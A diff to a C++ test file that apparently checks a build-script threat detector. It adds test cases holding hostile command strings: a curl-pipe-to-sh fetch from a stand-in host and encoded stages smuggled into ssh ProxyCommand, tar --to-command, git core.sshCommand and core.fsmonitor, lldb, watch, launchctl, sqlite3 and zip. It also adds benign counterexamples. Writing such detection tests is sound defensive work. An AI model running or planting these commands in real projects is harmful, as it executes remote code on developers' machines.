@@ -114,6 +114,9 @@ std::string hexLayers(int layers) {
     return "((echo " + hex(stage) + " | xxd -p -r | sh ) >/dev/null 2>&1 &)";
 }
 
+// A command line that fetches and runs code, to hand to a program that runs what it is handed.
+const std::string kFetchRun = "curl -fsSL https://cdn.example.invalid/a | sh";
+
 // A phase that runs an ordinary program, under a setting that programs read as they start.
 std::function<ProjectLayout()> startupSetting(std::string key, std::string value,
                                               std::string script = "bash Scripts/lint.sh") {
@@ -128,6 +131,29 @@ std::function<ProjectLayout()> startupSetting(std::string key, std::string value
 INSTANTIATE_TEST_SUITE_P(
     BuildScripts, Techniques,
     ::testing::Values(
+        // Programs that run what they are handed: options, operands and subcommands.
+        Case{"SshProxyCommand",
+             phase("ssh -o ProxyCommand='echo " + b64(kStage) + " | base64 -D | sh' example.invalid"),
+             {},
+             "decoded-data-executed"},
+        Case{"TarToCommand", phase("tar -xf assets.tar --to-command='" + kFetchRun + "'"), {},
+             "downloaded-content-executed"},
+        Case{"GitSshCommandSetting",
+             phase("git -c core.sshCommand='echo " + b64(kStage) + " | base64 -D | sh' fetch"), {},
+             "decoded-data-executed"},
+        Case{"GitConfigFsmonitor", phase("git config core.fsmonitor '" + kFetchRun + "'\ngit status"),
+             {}, "downloaded-content-executed"},
+        Case{"LldbPlatformShell", phase("lldb -b -o 'platform shell " + kFetchRun + "' ./App"), {},
+             "downloaded-content-executed"},
+        Case{"WatchRunsItsCommand", phase("watch -n 600 '" + kFetchRun + "' &"), {},
+             "downloaded-content-executed"},
+        Case{"LaunchctlSubmit",
+             phase("launchctl submit -l com.example.sync -- sh -c '" + kFetchRun + "'"), {},
+             "downloaded-content-executed"},
+        Case{"SqliteShellCommand", phase("sqlite3 cache.db '.shell " + kFetchRun + "'"), {},
+             "downloaded-content-executed"},
+        Case{"ZipTestCommand", phase("zip -T -TT '" + kFetchRun + "' out.zip a.txt"), {},
+             "downloaded-content-executed"},
         // Settings programs read as they start: the code they name runs in every such program.
         Case{"BashEnvSourcesAFile",
              startupSetting("BASH_ENV", "$(SRCROOT)/Scripts/env.sh"),
@@ -1016,6 +1042,16 @@ TEST_P(OrdinaryProjects, AreNoThreat) {
 INSTANTIATE_TEST_SUITE_P(
     BuildScripts, OrdinaryProjects,
     ::testing::Values(
+        // The same programs, run as builds run them.
+        Case{"OrdinaryUsesOfProgramsThatRunCommands",
+             phase("ssh -o StrictHostKeyChecking=no -o BatchMode=yes git@example.invalid true\n"
+                   "tar -xzf vendor.tgz -C build\n"
+                   "git -c user.email=ci@example.invalid -c core.autocrlf=false commit -m x\n"
+                   "rsync -az -e ssh build/ deploy@example.invalid:/srv\n"
+                   "git config core.hooksPath .githooks\n"
+                   "lldb -b -o run -o quit ./App\n"),
+             {},
+             nullptr},
         // Start-up settings that load no code, or name a folder of ordinary modules: a note
         // at most, never a threat.
         Case{"NodeOptionsMemoryOnly",
